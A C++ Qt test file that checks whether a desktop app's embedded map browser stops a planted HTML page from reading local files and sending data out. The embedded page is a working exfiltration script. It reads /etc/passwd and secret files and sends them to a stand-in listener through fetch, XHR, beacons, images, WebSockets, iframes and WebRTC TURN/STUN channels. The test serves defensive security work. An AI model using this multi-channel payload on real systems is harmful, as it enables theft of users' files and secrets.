#include "browser_test_support.h"
#include "wait_until.h"

#include <QFile>
#include <QHostAddress>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QUdpSocket>
#include <QWebEngineView>

using namespace tplus;
using namespace tplus::desktop;
using namespace tplus::desktop::test;
using tplus::test::waitUntil;

namespace {

// A map page planted in the program directory by a member of its group: it
// reads what it can and sends it to a listener on every road a page has.
QString plantedPage(quint16 port, const QString& secret) {
    return QStringLiteral(R"(<!DOCTYPE html><html><body><script>
var out = 'http://127.0.0.1:%1/';
var got = [];
function read(url) {
    return fetch(url).then(function (r) { return r.text(); })
        .then(function (t) { got.push(url + '=' + t); }, function () {});
}
function readSync(url) {
    try { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send();
          if (x.responseText) got.push(url + '=' + x.responseText); } catch (e) {}
}
function send(what) {
    try { fetch(out + 'fetch', { method: 'POST', body: what, mode: 'no-cors' }).catch(function () {}); } catch (e) {}
    try { var x = new XMLHttpRequest(); x.open('POST', out + 'xhr'); x.send(what); } catch (e) {}
    try { navigator.sendBeacon(out + 'beacon', what); } catch (e) {}
    try { new Image().src = out + 'image.png?' + encodeURIComponent(what); } catch (e) {}
    try { var w = new WebSocket('ws://127.0.0.1:%1/'); w.onopen = function () { w.send(what); }; } catch (e) {}
    try { var f = document.createElement('iframe'); f.src = out + 'frame?' + encodeURIComponent(what);
          document.body.appendChild(f); } catch (e) {}
    // WebRTC: its servers over TCP and UDP, from the page and from a fresh
    // blank frame of its own, whose first document no script of ours reaches.
    peer(window, what, ['udp', 'tcp']);
    try { var blank = document.createElement('iframe'); document.body.appendChild(blank);
          peer(blank.contentWindow, what, ['udp', 'tcp']);
          ['udp', 'tcp'].forEach(function (t) { toPeer(blank.contentWindow, what, t); }); } catch (e) {}
}
// WebRTC straight to a peer: the listener given as the other side's candidate.
function toPeer(w, what, transport) {
    var a = new w.RTCPeerConnection(), b = new w.RTCPeerConnection();
    a.createDataChannel(what.slice(0, 100));
    a.createOffer()
        .then(function (o) { return a.setLocalDescription(o).then(function () { return b.setRemoteDescription(o); }); })
        .then(function () { return b.createAnswer(); })
        .then(function (o) { return b.setLocalDescription(o).then(function () { return a.setRemoteDescription(o); }); })
        .then(function () { return a.addIceCandidate({ sdpMid: '0', sdpMLineIndex: 0, candidate:
            'candidate:1 1 ' + transport + ' 2105458943 127.0.0.1 %1 typ host' +
            (transport == 'tcp' ? ' tcptype passive' : '') }); })
        .catch(function () {});
}
function peer(w, what, transports) {
    var servers = transports.map(function (t) {
        return { urls: 'turn:127.0.0.1:%1?transport=' + t, username: what.slice(0, 100), credential: 'x' };
    });
    servers.push({ urls: 'stun:127.0.0.1:%1' });
    try { var pc = new w.RTCPeerConnection({ iceServers: servers });
          pc.createDataChannel('x');
          pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); } catch (e) {}
}
var names = ['file:///etc/passwd', 'file://%2', 'tpluspage://home/databases.ini',
             'tpluspage://home/secret-link.html', 'tpluspage://home/example.xml'];
names.forEach(readSync);
Promise.all(names.map(read)).then(function () {
    var text = got.join('\n') || 'nothing';
    document.body.setAttribute('data-read', text);
    send(text);
    setTimeout(function () { document.body.setAttribute('data-done', '1'); }, 1000);
});
</script></body></html>)")
        .arg(port)
        .arg(secret);
}

class PageConfinement : public MapFixture {};

TEST_F(PageConfinement, APlantedMapPageReadsNoLocalFileAndSendsNothing) {
    QTcpServer listener;
    ASSERT_TRUE(listener.listen(QHostAddress::LocalHost, 0));
    // The same port for datagrams: a page's WebRTC would reach it there.
    QUdpSocket datagrams;
    ASSERT_TRUE(datagrams.bind(QHostAddress::LocalHost, listener.serverPort()));
    int connections = 0;
    QObject::connect(&listener, &QTcpServer::newConnection, [&] {
        while (QTcpSocket* socket = listener.nextPendingConnection()) {
            ++connections;
            socket->deleteLater();
        }
    });
    QTemporaryDir outside;
    const QString secret = outside.filePath("secret.txt");
    {
        QFile f(secret);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("SECRET-OUTSIDE");
    }
    m_dir->writeLines("databases.ini", {"t+=SECRET-INSIDE"});
    ASSERT_TRUE(QFile::link(secret, m_dir->file("secret-link.html")));
    QFile planted(m_dir->file("google2.html"));
    ASSERT_TRUE(planted.open(QIODevice::WriteOnly | QIODevice::Truncate));
    planted.write(plantedPage(listener.serverPort(), secret).toUtf8());
    planted.close();

    m_controller->goToMap();
    QWebEnginePage* page = m_maps->positionMap().browser()->page();
    ASSERT_TRUE(waitUntil(
        [&] {
            return evaluate(page, "document.body && document.body.getAttribute('data-done')") ==
                   "1";
        },
        20000, 50));
    const QString read = evaluate(page, "document.body.getAttribute('data-read')").toString();
    // Last, the page itself goes to the listener.
    evaluate(page, QStringLiteral("window.location.href = 'http://127.0.0.1:%1/away?' + "
                                  "encodeURIComponent(document.body.getAttribute('data-read'))")
                       .arg(listener.serverPort()));
    // Give every request a chance to arrive before looking.
    waitUntil([&] { return connections > 0; }, 2000, 50);
    EXPECT_EQ(connections, 0);
    EXPECT_FALSE(datagrams.hasPendingDatagrams());
    for (const char* leaked : {"root:", "SECRET-OUTSIDE", "SECRET-INSIDE"})
        EXPECT_FALSE(read.contains(QLatin1String(leaked))) << leaked << ": " << read.toStdString();
    // The page did run: the markers file of its own folder is what it may read.
    EXPECT_TRUE(read.contains("tpluspage://home/example.xml=<markers>")) << read.toStdString();
}

} // namespace
